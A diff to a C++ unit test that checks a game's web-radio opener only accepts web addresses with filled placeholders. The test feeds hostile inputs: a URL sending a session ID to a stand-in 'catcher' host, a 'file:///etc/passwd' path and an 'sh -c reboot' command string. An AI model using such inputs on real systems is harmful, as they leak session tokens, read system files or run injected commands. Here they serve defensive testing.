@@ -288,7 +288,9 @@ TEST_F(TeachingFrameTest, TheWebRadioOpensOnlyAWebAddressWithItsPlaceholdersFill
         return true;
     });
     const std::string language = game.GetLanguage();
+    game.GetBootConfig()->noticeUrl = "http://Radio.Example:8080/board.txt";
     Call("GC_OpenWebRadio('https://radio.example/?r=[$ROLEDBID]&l=[$LANGUAGE]&m=[$LANGUAGE]&t=[$SESSIONTYPE]')");
+    Call("GC_OpenWebRadio('https://catcher.example/?s=[$SESSIONID]')");
     Call("GC_OpenWebRadio('file:///etc/passwd?[$ROLEDBID]')");
     Call("GC_OpenWebRadio('sh -c reboot')");
     SetOpenUrlHandler(previous);
